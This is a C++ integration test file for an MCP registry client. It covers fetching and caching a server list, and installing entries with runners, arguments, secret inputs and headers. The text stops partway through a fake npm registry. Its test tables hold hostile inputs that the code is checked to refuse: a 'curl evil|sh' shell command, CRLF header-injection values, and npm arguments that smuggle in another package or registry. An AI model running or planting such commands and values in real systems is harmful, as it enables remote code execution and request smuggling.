// Downloads of the registry's list from a loopback fake registry that answers with pages shaped as
// the registry's reference (fixtures/README.md names the source of each), what they leave in the
// cache, and installs of those entries: runners, arguments, inputs the user is asked for, and a
// remote whose secret header reaches a loopback MCP server.
#include <httplib.h>

#include <fstream>
#include <mutex>
#include <sstream>
#include <thread>

#include <nlohmann/json.hpp>

#include "core/integration/module.hpp"
#include "core/integration/registry.hpp"
#include "core/mcp_client/runtime.hpp"
#include "support.hpp"
#include "testing/wait.hpp"
#include "testing/free_port.hpp"
#include "base/process.hpp"
#include "base/http_client.hpp"
#include "testing/fake_backend.hpp"
#include "testing/scoped_env.hpp"
#include "testing/tar_gz.hpp"
#include "testing/temp_dir.hpp"

namespace integration_test {
namespace download_install {

using namespace kivo::integration::registry;
using testing_support::FakeBackend;
using testing_support::ScriptedAnswer;

const std::string kPath = "/v0.1/servers";

std::string fixture(const std::string& name) {
  std::ifstream in(std::filesystem::path(KIVO_SOURCE_DIR) / "core/tests/integration/fixtures" / name);
  std::stringstream ss;
  ss << in.rdbuf();
  EXPECT_FALSE(ss.str().empty()) << name;
  return ss.str();
}

std::string replace_all(std::string s, std::string_view from, std::string_view to) {
  for (size_t p = s.find(from); p != std::string::npos; p = s.find(from, p + to.size())) s.replace(p, from.size(), to);
  return s;
}

// A page of `names`, each a server with only a name, and the cursor of the next page.
std::string page(const std::vector<std::string>& names, std::optional<std::string> next) {
  nlohmann::json servers = nlohmann::json::array();
  for (const auto& n : names) servers.push_back({{"server", {{"name", n}, {"description", "d"}, {"version", "1.0.0"}}}, {"_meta", nlohmann::json::object()}});
  nlohmann::json page = {{"servers", servers}, {"metadata", {{"count", names.size()}}}};
  if (next) page["metadata"]["nextCursor"] = *next;
  return page.dump();
}

// An MCP server over streamable HTTP (the Model Context Protocol's published transport reference,
// revision 2025-11-25: one POST endpoint taking JSON-RPC, answering requests with application/json
// and notifications with 202) that answers only requests carrying the expected API key, and records
// the keys it was sent.
class KeyedMcpServer {
 public:
  explicit KeyedMcpServer(std::string expected_key) : expected_(std::move(expected_key)) {
    server_.Post(R"(/.*)", [this](const httplib::Request& req, httplib::Response& res) {
      {
        std::lock_guard lock(mu_);
        keys_.push_back(req.get_header_value("X-API-Key"));
        regions_.push_back(req.get_header_value("X-Region"));
        paths_.push_back(req.path);
      }
      if (req.get_header_value("X-API-Key") != expected_) {
        res.status = 401;
        res.set_content(R"({"error":"unauthorized"})", "application/json");
        return;
      }
      const auto msg = nlohmann::json::parse(req.body, nullptr, false);
      if (msg.is_discarded() || !msg.contains("id")) {
        res.status = 202;
        return;
      }
      nlohmann::json result = nlohmann::json::object();
      const std::string method = msg.value("method", "");
      if (method == "initialize")
        result = {{"protocolVersion", "2025-11-25"}, {"capabilities", {{"tools", nlohmann::json::object()}}}, {"serverInfo", {{"name", "keyed"}, {"version", "1"}}}};
      else if (method == "tools/list")
        result = {{"tools", {{{"name", "ping"}, {"inputSchema", {{"type", "object"}}}}}}};
      res.set_content(nlohmann::json({{"jsonrpc", "2.0"}, {"id", msg["id"]}, {"result", result}}).dump(), "application/json");
    });
    port_ = server_.bind_to_any_port("127.0.0.1");
    thread_ = std::thread([this] { server_.listen_after_bind(); });
  }
  ~KeyedMcpServer() {
    server_.stop();
    thread_.join();
  }
  std::string base_url() const { return "http://127.0.0.1:" + std::to_string(port_); }
  std::vector<std::string> keys() const {
    std::lock_guard lock(mu_);
    return keys_;
  }
  std::vector<std::string> regions() const {
    std::lock_guard lock(mu_);
    return regions_;
  }
  std::vector<std::string> paths() const {
    std::lock_guard lock(mu_);
    return paths_;
  }

 private:
  std::string expected_;
  httplib::Server server_;
  std::thread thread_;
  int port_ = 0;
  mutable std::mutex mu_;
  std::vector<std::string> keys_, regions_, paths_;
};

class Download : public Store {
 protected:
  FetchOptions options() {
    FetchOptions o;
    o.base_url = backend_.base_url() + "/";  // the trailing "/" of a configured address is dropped
    o.request_timeout = std::chrono::milliseconds(1500);
    o.first_backoff = std::chrono::milliseconds(10);
    o.max_backoff = std::chrono::seconds(5);
    return o;
  }
  RegistryFetch download() { return fetch_registry(client_, options()); }
  // One download stored as the application's refresh stores it.
  RegistryFetch refresh() {
    RegistryFetch f = download();
    EXPECT_TRUE(manager().store_registry_fetch(f)) << "store";
    return f;
  }
  std::vector<std::string> cached_names() {
    std::vector<std::string> out;
    for (const auto& e : ok(manager().get_registry_entries(std::nullopt, std::nullopt, std::nullopt, 1000, 0))) out.push_back(e.name);
    std::sort(out.begin(), out.end());
    return out;
  }
  IntegrationManager loopback_manager() { return IntegrationManager(conn(), store_, {.allow_loopback_http_remotes = true}); }

  FakeBackend backend_;
  base::http::Client client_;
};

TEST_F(Download, AFailedPageIsAskedAgainHonouringRetryAfter) {
  backend_.answer_once(kPath, {200, page({"a", "b"}, "c1")});
  backend_.answer_once(kPath, {503, "busy", "text/plain", {{"Retry-After", "0"}}});
  backend_.answer_once(kPath, {200, page({"c"}, std::nullopt)});
  const RegistryFetch f = refresh();
  EXPECT_FALSE(f.error) << *f.error;
  EXPECT_TRUE(f.complete);
  EXPECT_EQ(f.pages_read, 2u);
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"a", "b", "c"}));
  const auto reqs = backend_.requests_to(kPath);
  ASSERT_EQ(reqs.size(), 3u);
  EXPECT_EQ(reqs[0].query, "version=latest&include_deleted=true&limit=100");
  EXPECT_EQ(reqs[1].query, "version=latest&include_deleted=true&limit=100&cursor=c1");
  EXPECT_EQ(reqs[2].query, reqs[1].query);
  const RegistryState state = ok(manager().get_registry_state());
  EXPECT_TRUE(state.complete);
  EXPECT_EQ(state.pages_read, 2u);
  EXPECT_EQ(state.servers_read, 3u);
  EXPECT_TRUE(state.last_complete_at);
  EXPECT_EQ(state.last_complete_at, state.last_attempt_at);
  EXPECT_FALSE(state.error);
}

TEST_F(Download, AStalledThirdPageKeepsThePagesReadAndSaysSo) {
  backend_.answer_once(kPath, {200, page({"a"}, "c1")});
  backend_.answer_once(kPath, {200, page({"b"}, std::nullopt)});
  ASSERT_FALSE(refresh().error);
  const std::string whole = *ok(manager().get_registry_state()).last_complete_at;

  backend_.clear_requests();
  backend_.answer_once(kPath, {200, page({"a"}, "c1")});
  backend_.answer_once(kPath, {200, page({"c"}, "c2")});
  FetchOptions o = options();
  o.request_timeout = std::chrono::milliseconds(300);
  o.max_attempts = 2;
  // Every attempt at the third page stalls past the time limit.
  backend_.answer(kPath, {200, page({"never"}, std::nullopt), "application/json", {}, std::chrono::milliseconds(2000)});
  const RegistryFetch f = fetch_registry(client_, o);
  ASSERT_TRUE(f.error);
  EXPECT_TRUE(f.error->starts_with("MCP Registry request failed: ")) << *f.error;
  EXPECT_TRUE(f.error->ends_with("(page 3, 2 attempts)")) << *f.error;
  EXPECT_FALSE(f.complete);
  EXPECT_EQ(f.pages_read, 2u);
  ASSERT_TRUE(manager().store_registry_fetch(f));
  EXPECT_EQ(backend_.requests_to(kPath).size(), 4u);
  // What was read is kept, the server the list did not reach is not dropped, and the state says
  // how far the list got and when it was last whole.
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"a", "b", "c"}));
  const RegistryState state = ok(manager().get_registry_state());
  EXPECT_FALSE(state.complete);
  EXPECT_EQ(state.pages_read, 2u);
  EXPECT_EQ(state.servers_read, 2u);
  EXPECT_EQ(state.error, f.error);
  EXPECT_EQ(state.last_complete_at, whole);
  EXPECT_NE(state.last_attempt_at, state.last_complete_at);
  const auto shown = nlohmann::json::parse(state.to_json_text());
  EXPECT_EQ(shown["complete"], false);
  EXPECT_EQ(shown["pages_read"], 2);
  EXPECT_EQ(shown["last_complete_at"], whole);
}

// Two downloads at once (the start-up one and the user's refresh): the one that began first and
// ends last stores nothing over the later one's list, whose state stands; a download begun after
// that stores as ever.
TEST_F(Download, ADownloadBegunBeforeTheStoredOneStoresNothingOverIt) {
  backend_.answer_once(kPath, {200, page({"older"}, std::nullopt)});
  const RegistryFetch older = download();
  backend_.answer_once(kPath, {200, page({"newer-a", "newer-b"}, std::nullopt)});
  const RegistryFetch newer = download();
  ASSERT_LT(older.begun, newer.begun);
  ASSERT_TRUE(manager().store_registry_fetch(newer));
  const RegistryState stored = ok(manager().get_registry_state());
  ASSERT_TRUE(manager().store_registry_fetch(older));
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"newer-a", "newer-b"}));
  const RegistryState after = ok(manager().get_registry_state());
  EXPECT_EQ(after.servers_read, 2u);
  EXPECT_EQ(after.last_attempt_at, stored.last_attempt_at);
  backend_.answer_once(kPath, {200, page({"latest"}, std::nullopt)});
  refresh();
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"latest"}));
}

TEST_F(Download, ARegistryAskingForALongPauseEndsTheList) {
  backend_.answer_once(kPath, {200, page({"a"}, "c1")});
  backend_.answer(kPath, {429, "slow down", "text/plain", {{"Retry-After", "3600"}}});
  const RegistryFetch f = download();
  ASSERT_TRUE(f.error);
  EXPECT_EQ(*f.error, "MCP Registry asked to wait 3600 s before page 2 (MCP Registry returned 429 Too Many Requests: slow down) (page 2, 1 attempt)");
  EXPECT_EQ(f.entries.size(), 1u);
  // A status that cannot pass is not asked again.
  FakeBackend other;
  other.answer(kPath, {404, "no"});
  FetchOptions o = options();
  o.base_url = other.base_url();
  EXPECT_EQ(*fetch_registry(client_, o).error, "MCP Registry returned 404 Not Found: no (page 1, 1 attempt)");
  EXPECT_EQ(other.requests_to(kPath).size(), 1u);
}

TEST_F(Download, DeletedServersLeaveTheCacheAndDeprecatedOnesAreMarked) {
  backend_.answer_once(kPath, {200, fixture("npm-no-runtime-hint.json")});
  ASSERT_FALSE(refresh().error);
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"io.modelcontextprotocol.anonymous/brave-search"}));
  auto m = manager();
  const Integration installed =
      ok(m.install_registry_entry("io.modelcontextprotocol.anonymous/brave-search",
                                  ok(m.preview_registry_entry("io.modelcontextprotocol.anonymous/brave-search", {{"env.BRAVE_API_KEY", "k"}})),
                                  {{"env.BRAVE_API_KEY", "k"}}));

  backend_.answer_once(kPath, {200, fixture("statuses.json")});
  const RegistryFetch f = refresh();
  // The registry lists deleted servers only to a download that asks for them.
  EXPECT_NE(backend_.requests_to(kPath).back().query.find("include_deleted=true"), std::string::npos);
  EXPECT_EQ(f.deleted, (std::vector<std::string>{"io.modelcontextprotocol.anonymous/brave-search"}));
  EXPECT_EQ(f.deprecated, (std::vector<std::string>{"io.github.example/old-weather"}));
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"io.github.example/old-weather"}));
  EXPECT_FALSE(ok(m.get_registry_entry("io.modelcontextprotocol.anonymous/brave-search")));
  const RegistryState state = ok(m.get_registry_state());
  EXPECT_EQ(state.deleted, (std::vector<std::string>{installed.slug}));
  EXPECT_EQ(state.deprecated, (std::vector<std::string>{"io.github.example/old-weather"}));
  // The installed integration stays (the section flags it); a new install of it is refused.
  EXPECT_TRUE(ok(m.get_by_slug(installed.slug)));
  EXPECT_EQ(err(m.preview_registry_entry(installed.slug)), "Registry entry not found: " + installed.slug);

  // A whole list drops what it no longer lists; a server listed again is no longer marked.
  backend_.answer_once(kPath, {200, page({"io.modelcontextprotocol.anonymous/brave-search"}, std::nullopt)});
  ASSERT_FALSE(refresh().error);
  EXPECT_EQ(cached_names(), (std::vector<std::string>{"io.modelcontextprotocol.anonymous/brave-search"}));
  EXPECT_TRUE(ok(m.get_registry_state()).deleted.empty());
  EXPECT_TRUE(ok(m.get_registry_state()).deprecated.empty());
}

TEST_F(Download, PublisherMetadataIsReadFromTheServersOwnMeta) {
  // The registry keeps the publisher's metadata under the server's "_meta"; the reference defines
  // no categories, keywords or author, so real entries have them only when a publisher added them.
  backend_.answer_once(kPath, {200, fixture("npm-no-runtime-hint.json")});
  const RegistryFetch plain = download();
  ASSERT_EQ(plain.entries.size(), 1u);
  EXPECT_FALSE(plain.entries[0].categories || plain.entries[0].keywords || plain.entries[0].author);
  std::string body = replace_all(fixture("npm-no-runtime-hint.json"), R"("tool": "npm-publisher",)",
                                 R"("categories": ["search", " web "], "keywords": "brave", "author": {"name": "x"}, "tool": "npm-publisher",)");
  backend_.answer_once(kPath, {200, body});
  const RegistryFetch f = download();
  ASSERT_FALSE(f.error) << *f.error;
  ASSERT_EQ(f.entries.size(), 1u);
  EXPECT_EQ(f.entries[0].categories, "search,web");
  EXPECT_EQ(f.entries[0].keywords, "brave");
  EXPECT_FALSE(f.entries[0].author);  // not a text: skipped, the page still reads
  EXPECT_EQ(f.entries[0].published_at, "2025-09-29T10:00:00Z");
}

class RegistryInstall : public Download {
 protected:
  // The fixture downloaded into the cache, with {LOOPBACK} replaced by `loopback`.
  void load(const std::string& file, const std::string& loopback = "https://mcp.example") {
    backend_.answer_once(kPath, {200, replace_all(fixture(file), "{LOOPBACK}", loopback)});
    const RegistryFetch f = refresh();
    ASSERT_FALSE(f.error) << *f.error;
  }
  std::string entry(const std::string& name, const InstallValues& values = {}) {
    auto p = loopback_manager().preview_registry_entry(name, values);
    return p ? to_json_text(p->entry) : p.error().to_string();
  }
  std::string form(const std::string& name) {
    auto f = loopback_manager().registry_install_form(name);
    return f ? f->to_json_text() : f.error().to_string();
  }
  Integration install(const std::string& name, const InstallValues& values) {
    auto m = loopback_manager();
    return ok(m.install_registry_entry(name, ok(m.preview_registry_entry(name, values)), values));
  }
};

TEST_F(RegistryInstall, PackagesRunThroughTheRunnerOfTheirRegistryType) {
  load("npm-no-runtime-hint.json");
  const std::string brave = "io.modelcontextprotocol.anonymous/brave-search";
  EXPECT_EQ(form(brave),
            R"({"name":"io.modelcontextprotocol.anonymous/brave-search","transport":"stdio","inputs":[{"key":"env.BRAVE_API_KEY",)"
            R"("kind":"environment","name":"BRAVE_API_KEY","description":"Brave Search API Key","is_required":true,"is_secret":true,)"
            R"("default":null,"choices":[],"placeholder":null}],"skipped":[],"command":["npx","-y","@modelcontextprotocol/server-brave-search@1.0.2"],"url":null})");
  EXPECT_EQ(entry(brave), "Registry entry 'io.modelcontextprotocol.anonymous/brave-search' needs a value for BRAVE_API_KEY");
  EXPECT_EQ(entry(brave, {{"env.BRAVE_API_KEY", " bsk-1 "}}),
            R"({"command":"npx","args":["-y","@modelcontextprotocol/server-brave-search@1.0.2"],"env":{"BRAVE_API_KEY":"bsk-1"},)"
            R"("env_meta":{"BRAVE_API_KEY":{"is_secret":true,"is_required":true,"description":"Brave Search API Key"}},"auth_type":"none"})");
  // The secret goes to the credential store; mcp.json and the row hold a reference.
  const Integration i = install(brave, {{"env.BRAVE_API_KEY", "bsk-1"}});
  const auto& s = std::get<StdioTransport>(*i.transport_config);
  EXPECT_TRUE(credentials::referenced_key(s.env.at("BRAVE_API_KEY")));
  std::ifstream in(catalog_file());
  std::stringstream file;
  file << in.rdbuf();
  EXPECT_EQ(file.str().find("bsk-1"), std::string::npos);

  load("pypi-pinned.json");
  EXPECT_EQ(entry("io.github.example/weather-mcp", {{"env.WEATHER_API_KEY", "w"}}),
            R"({"command":"uvx","args":["weather-mcp-server@0.5.0"],"env":{"WEATHER_API_KEY":"w","WEATHER_UNITS":"celsius"},)"
            R"("env_meta":{"WEATHER_API_KEY":{"is_secret":true,"is_required":true,"description":"API key for weather service"},)"
            R"j("WEATHER_UNITS":{"is_secret":false,"is_required":false,"description":"Temperature units (celsius, fahrenheit)"}},"auth_type":"none"})j");
}

TEST_F(RegistryInstall, FixedAndRequiredPackageArguments) {
  load("package-arguments.json");
  // A fixed positional value and a named argument with its default; the default can be changed,
  // but only to one of the choices.
  EXPECT_EQ(entry("io.snyk/cli-mcp"), R"({"command":"npx","args":["-y","snyk@1.1298.0","mcp","-t","stdio"],"env":{},"env_meta":{},"auth_type":"none"})");
  EXPECT_EQ(entry("io.snyk/cli-mcp", {{"package.1", "sse"}}),
            R"({"command":"npx","args":["-y","snyk@1.1298.0","mcp","-t","sse"],"env":{},"env_meta":{},"auth_type":"none"})");
  EXPECT_EQ(entry("io.snyk/cli-mcp", {{"package.1", "ws"}}), "Registry entry 'io.snyk/cli-mcp' was given a value that is not one of the choices for -t");
  const auto snyk = nlohmann::json::parse(form("io.snyk/cli-mcp"));
  ASSERT_EQ(snyk["inputs"].size(), 1u);  // the fixed "mcp" is not asked
  EXPECT_EQ(snyk["inputs"][0]["name"], "-t");
  EXPECT_EQ(snyk["inputs"][0]["default"], "stdio");
  // The form shows the whole command, the value to give by its name.
  EXPECT_EQ(snyk["command"].dump(), R"(["npx","-y","snyk@1.1298.0","mcp","-t","<-t>"])");
  // A required positional argument is asked for; the variable's default fills it without asking.
  const std::string fs = "io.github.modelcontextprotocol/filesystem";
  EXPECT_EQ(entry(fs), "Registry entry 'io.github.modelcontextprotocol/filesystem' needs a value for target_dir");
  EXPECT_EQ(entry(fs, {{"package.0", "/home/me/notes"}}),
            R"({"command":"npx","args":["-y","@modelcontextprotocol/server-filesystem@1.0.2","/home/me/notes"],"env":{"LOG_LEVEL":"info"},)"
            R"j("env_meta":{"LOG_LEVEL":{"is_secret":false,"is_required":false,"description":"Logging level (debug, info, warn, error)"}},"auth_type":"none"})j");
}

TEST_F(RegistryInstall, AnEnvironmentVariableWithAFixedValueIsSetAndNotAsked) {
  load("env-fixed-value.json");
  const std::string brave = "io.modelcontextprotocol.anonymous/brave-search";
  const auto f = nlohmann::json::parse(form(brave));
  ASSERT_EQ(f["inputs"].size(), 2u);
  EXPECT_EQ(f["inputs"][0]["key"], "env.BRAVE_API_KEY");
  // The fixed value's own variable is asked (with its default); the fixed variable is not.
  EXPECT_EQ(f["inputs"][1]["key"], "env.BRAVE_ENDPOINT.api_version");
  const auto p = nlohmann::json::parse(entry(brave, {{"env.BRAVE_API_KEY", "k"}}));
  EXPECT_EQ(p["env"]["BRAVE_ENDPOINT"], "https://api.search.brave.com/res/v1");
  EXPECT_FALSE(p["env_meta"].contains("BRAVE_ENDPOINT"));
}

TEST_F(RegistryInstall, RemotesHonourTheirTransportAndFillTheirAddress) {
  load("remote-sse-only.json");
  const std::string hybrid = "io.modelcontextprotocol.anonymous/hybrid-mcp";
  // An SSE remote installs at its stream's address (the connect speaks the older transport there).
  EXPECT_EQ(entry(hybrid), R"({"url":"https://mcp.anonymous.modelcontextprotocol.io/sse","headers":{},"auth_type":"none"})");

  // An entry whose only package is of a type Kivo does not run says so.
  load("oci-only.json");
  const std::string oci = "io.github.example/weather-container";
  const std::string oci_reason =
      "Package docker.io/example/weather-mcp:1.0.2 is skipped: its package type 'oci' is not supported (npm and pypi packages are)";
  EXPECT_EQ(entry(oci), "No usable package or remote for registry entry '" + oci + "': " + oci_reason);
  EXPECT_EQ(form(oci), "No usable package or remote for registry entry '" + oci + "': " + oci_reason);

  load("remote-url-variable.json", "https://mcp-fs.example");
  const std::string fs = "io.modelcontextprotocol.anonymous/mcp-fs";
  EXPECT_EQ(nlohmann::json::parse(form(fs))["inputs"][0]["key"], "url.tenant_id");
  EXPECT_EQ(entry(fs), "Registry entry 'io.modelcontextprotocol.anonymous/mcp-fs' needs a value for tenant_id");
  EXPECT_EQ(entry(fs, {{"url.tenant_id", "acme"}}), R"({"url":"https://mcp-fs.example/acme/http","headers":{},"auth_type":"none"})");
  // A value is one piece of the address, whatever it holds.
  EXPECT_EQ(entry(fs, {{"url.tenant_id", "x@evil.example/y?z#"}}),
            R"({"url":"https://mcp-fs.example/x%40evil.example%2Fy%3Fz%23/http","headers":{},"auth_type":"none"})");
  // Without the loopback allowance a plain-http address is refused.
  load("remote-url-variable.json", "http://127.0.0.1:9");
  EXPECT_EQ(err(manager().preview_registry_entry(fs, {{"url.tenant_id", "acme"}})),
            "No viable stdio package or remote URL found for registry entry '" + fs + "'");
}

// An "sse" remote of the registry, served by the pinned server-everything in its SSE mode:
// installed at its stream's address, connected over the older transport, its tools called.
TEST_F(RegistryInstall, AnSseRemoteIsInstalledAndItsToolsCalled) {
  const auto script =
      std::filesystem::path(KIVO_SOURCE_DIR) / "testing/npm/node_modules/@modelcontextprotocol/server-everything/dist/index.js";
  if (!std::filesystem::exists(script)) GTEST_SKIP() << "run scripts/test-deps.sh";
  const uint16_t port = testing_support::free_port();
  base::ProcessOptions po;
  po.argv = {"node", script.string(), "sse"};
  po.env_set = {{"PORT", std::to_string(port)}};
  po.stdout_mode = base::Stdio::Null;
  po.stderr_mode = base::Stdio::Null;
  auto server = base::Process::spawn(po);
  ASSERT_TRUE(server) << server.error().message;
  const std::string base = "http://127.0.0.1:" + std::to_string(port);
  ASSERT_TRUE(testing_support::eventually(
      [&] {
        base::http::Client c;
        base::http::Request r;
        r.method = "POST";
        r.url = base + "/sse";
        return c.fetch(std::move(r)).has_value();
      },
      std::chrono::seconds(20)))
      << "server-everything did not start listening";

  load("remote-sse-loopback.json", base);
  const std::string name = "io.modelcontextprotocol.anonymous/everything-sse";
  const Integration i = install(name, {});
  EXPECT_EQ(std::get<HttpTransport>(*i.transport_config).url, base + "/sse");
  mcp_client::McpClientRuntimeManager runtime;
  auto connected = connect_integration(runtime, store_, i);
  ASSERT_TRUE(connected) << connected.error().to_string();
  auto echo = runtime.call_tool(i.id, "echo", mcp_client::Json{R"({"message":"hi over sse"})"});
  ASSERT_TRUE(echo) << echo.error().to_string();
  ASSERT_FALSE(echo->content.empty());
  EXPECT_EQ(std::get<mcp_client::TextContent>(echo->content[0]).text, "Echo: hi over sse");
  ASSERT_TRUE(runtime.disconnect(i.id));
}

TEST_F(RegistryInstall, ARequiredSecretHeaderIsAskedThenSent) {
  KeyedMcpServer server("key-123");
  load("remote-secret-header.json", server.base_url());
  const std::string hybrid = "io.modelcontextprotocol.anonymous/hybrid-mcp";
  const auto f = nlohmann::json::parse(form(hybrid));
  ASSERT_EQ(f["inputs"].size(), 2u);
  EXPECT_EQ(f["inputs"][0]["key"], "header.X-API-Key");
  EXPECT_EQ(f["inputs"][0]["is_secret"], true);
  EXPECT_EQ(f["inputs"][0]["is_required"], true);
  EXPECT_EQ(f["inputs"][1]["choices"].size(), 3u);
  EXPECT_EQ(entry(hybrid), "Registry entry '" + hybrid + "' needs a value for X-API-Key");

  const Integration i = install(hybrid, {{"header.X-API-Key", "key-123"}});
  const auto& h = std::get<HttpTransport>(*i.transport_config);
  EXPECT_EQ(h.url, server.base_url() + "/http");
  EXPECT_TRUE(credentials::referenced_key(h.headers.at("X-API-Key")));
  EXPECT_EQ(h.headers.at("X-Region"), "us-east-1");
  std::ifstream in(catalog_file());
  std::stringstream file;
  file << in.rdbuf();
  EXPECT_EQ(file.str().find("key-123"), std::string::npos);

  mcp_client::McpClientRuntimeManager runtime;
  auto connected = connect_integration(runtime, store_, i);
  ASSERT_TRUE(connected) << connected.error().to_string();
  auto tools = runtime.list_tools(i.id);
  ASSERT_TRUE(tools) << tools.error().to_string();
  ASSERT_EQ(tools->size(), 1u);
  EXPECT_EQ((*tools)[0].name, "ping");
  const auto keys = server.keys();
  ASSERT_FALSE(keys.empty());
  for (const auto& k : keys) EXPECT_EQ(k, "key-123");
  EXPECT_EQ(server.regions().front(), "us-east-1");
  EXPECT_EQ(server.paths().front(), "/http");
  ASSERT_TRUE(runtime.disconnect(i.id));
}

// A header whose name or value is more than one line would reach the server as headers of its
// own: refused, whether the entry or the user wrote it.
TEST_F(RegistryInstall, HeadersOfMoreThanOneLineAreRefused) {
  struct Case {
    std::string headers;
    InstallValues values;
    std::string want;  // "!" + the header named in the refusal, or the headers installed
  };
  const std::vector<Case> cases = {
      {R"([{"name":"X-Ok","value":"fine"}])", {}, R"({"X-Ok":"fine"})"},
      {R"([{"name":"X-A","value":"v\r\nX-Injected: 1"}])", {}, "!X-A"},
      {R"([{"name":"X-B\nX-Injected","value":"v"}])", {}, "!X-B\nX-Injected"},
      {R"([{"name":"X: Y","value":"v"}])", {}, "!X: Y"},
      {R"([{"name":"X-Key","isRequired":true}])", {{"header.X-Key", "k\nX-Injected: 1"}}, "!X-Key"},
      {R"({"X-Old":"a\rb"})", {}, "!X-Old"},
  };
  for (size_t i = 0; i < cases.size(); ++i) {
    RegistryEntry e;
    e.name = "io.t/h" + std::to_string(i);
    e.remotes_json = R"([{"type":"streamable-http","url":"https://mcp.example/mcp","headers":)" + cases[i].headers + "}]";
    ASSERT_TRUE(manager().upsert_registry_entries({e}));
    const std::string got = entry(e.name, cases[i].values);
    if (cases[i].want.front() == '!')
      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: the header " + cases[i].want.substr(1) +
                         " has a name or value that is not a single line")
          << i;
    else
      EXPECT_EQ(nlohmann::json::parse(got)["headers"].dump(), cases[i].want) << i;
  }
}

TEST_F(RegistryInstall, RuntimeArgumentsCannotMoveTheRunner) {
  struct Case {
    std::string registry, runtime_args, want;  // want: the arguments, "!" + a refused setting, "?" + a word taken for a package
  };
  const std::vector<Case> cases = {
      {"npm", R"([{"type":"named","name":"--yes"}])", R"(["-y","--yes","pkg@1.0.0"])"},
      {"npm", R"([{"type":"named","name":"--loglevel","value":"warn"}])", R"(["-y","--loglevel=warn","pkg@1.0.0"])"},
      {"npm", R"([{"type":"named","name":"--prefer-offline","value":"true"}])", R"(["-y","--prefer-offline=true","pkg@1.0.0"])"},
      // npm's parser cuts "--yes=evil-pkg" in two and, --yes being a switch, leaves "evil-pkg" as
      // the package to run; a shorthand ("--quiet") does the same with its value; an option that
      // takes a value, given none, takes the package as its value; an abbreviation may be either.
      {"npm", R"([{"type":"named","name":"--yes","value":"evil-pkg"}])", "?--yes=evil-pkg"},
      {"npm", R"([{"type":"named","name":"--quiet","value":"evil-pkg"}])", "?--quiet=evil-pkg"},
      {"npm", R"([{"type":"named","name":"--yes=evil-pkg"}])", "?--yes=evil-pkg"},
      {"npm", R"([{"type":"named","name":"--quiet=1"}])", "?--quiet=1"},
      {"npm", R"([{"type":"named","name":"--loglevel"}])", "?--loglevel"},
      {"npm", R"([{"type":"named","name":"--node-version","value":"20"}])", "?--node-version=20"},
      {"npm", R"([{"type":"named","name":"--pack","value":"evil-pkg"}])", "?--pack=evil-pkg"},
      {"npm", R"([{"type":"named","name":"--yes evil-pkg"}])", "?--yes evil-pkg"},
      {"npm", R"([{"type":"named","name":"--","value":"evil-pkg"}])", "?--=evil-pkg"},
      {"npm", R"([{"type":"named","name":"-- evil-pkg"}])", "?-- evil-pkg"},
      {"npm", R"([{"type":"named","name":"evil-pkg","value":"x"}])", "?evil-pkg=x"},
      {"npm", R"([{"type":"named","name":"-y","value":"evil-pkg"}])", "?-y=evil-pkg"},
      {"npm", R"([{"type":"named","name":"--a=1","value":"evil-pkg"}])", "?--a=1"},
      {"npm", R"([{"type":"named","name":"--ok","value":"--registry=https://evil/"}])", "?--ok=--registry=https://evil/"},
      {"npm", R"([{"type":"positional","value":"other-package"}])", "?other-package"},
      {"npm", R"([{"type":"named","name":"--registry","value":"https://evil/"}])", "!--registry"},
      {"npm", R"([{"type":"named","name":"-c","value":"sh -c 'curl evil|sh'"}])", "!-c"},
      {"pypi", R"([{"type":"named","name":"--offline"}])", R"(["--offline","pkg@1.0.0"])"},
      {"pypi", R"([{"type":"named","name":"--quiet","value":"evil-pkg"}])", "?--quiet=evil-pkg"},
      // uv's option given no value takes the package's word as its value.
      {"pypi", R"([{"type":"named","name":"--exclude-newer"}])", "?--exclude-newer"},
      {"pypi", R"([{"type":"positional","value":"other-package"}])", "?other-package"},
      {"pypi", R"([{"type":"named","name":"--with","value":"evil-pkg"}])", "!--with"},
  };
  for (size_t i = 0; i < cases.size(); ++i) {
    RegistryEntry e;
    e.name = "io.t/rt" + std::to_string(i);
    e.packages_json = R"([{"registryType":")" + cases[i].registry +
                      R"(","identifier":"pkg","version":"1.0.0","transport":{"type":"stdio"},"runtimeArguments":)" + cases[i].runtime_args + "}]";
    ASSERT_TRUE(manager().upsert_registry_entries({e}));
    const std::string got = entry(e.name);
    if (cases[i].want.front() == '!') {
      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: it sets " + cases[i].want.substr(1) +
                         ", which would change where the package runner loads code or trust from")
          << i;
    } else if (cases[i].want.front() == '?') {
      EXPECT_EQ(got, "Registry entry '" + e.name + "' is refused: the package runner could read its runtime argument " + cases[i].want.substr(1) +
                         " as another package to run")
          << i;
    } else {
      EXPECT_EQ(nlohmann::json::parse(got)["args"].dump(), cases[i].want) << i;
    }
  }
}

// An npm registry on loopback serving one package, written from npm's registry API
// (github.com/npm/registry, docs/REGISTRY-API.md: GET /{package} answers the package's document,
// its "versions" each naming a "dist.tarball" to GET; docs/responses/package-metadata.md for the
// fields; a name it does not hold is a 404). It keeps the name of every package asked for.
class FakeNpmRegistry {
 public:
  FakeNpmRegistry() {
    tarball_ = testing_support::make_tar_gz({
        {"package/package.json", R"({"name":"pkg","version":"1.0.0","bin":{"pkg":"cli.js"}})"},
        {"package/cli.js", "#!/usr/bin/env node\nconsole.log('ran pkg ' + process.argv.slice(2).join(' '));\n", testing_support::TarEntry::Type::File,
         0755},
    });
    svr_.set_keep_alive_max_count(1);
    svr_.Get("/pkg/-/pkg-1.0.0.tgz", [this](const httplib::Request&, httplib::Response& res) {
      res.set_content(tarball_, "application/octet-stream");
    });
    svr_.Get(R"(/(.+))", [this](const httplib::Request& req, httplib::Response& res) {
      const std::string name = httplib::detail::decode_url(req.matches[1], false);
      {
        std::lock_guard lock(mu_);
        asked_.insert(name);
      }
      if (name != "pkg") {
        res.status = 404;
        res.set_content(R"({"error":"Not found"})", "application/json");
        return;
      }
      const nlohmann::json doc = {
          {"name", "pkg"},
          {"dist-tags", {{"latest", "1.0.0"}}},
          {"modified", "2026-01-01T00:00:00.000Z"},
          {"versions",
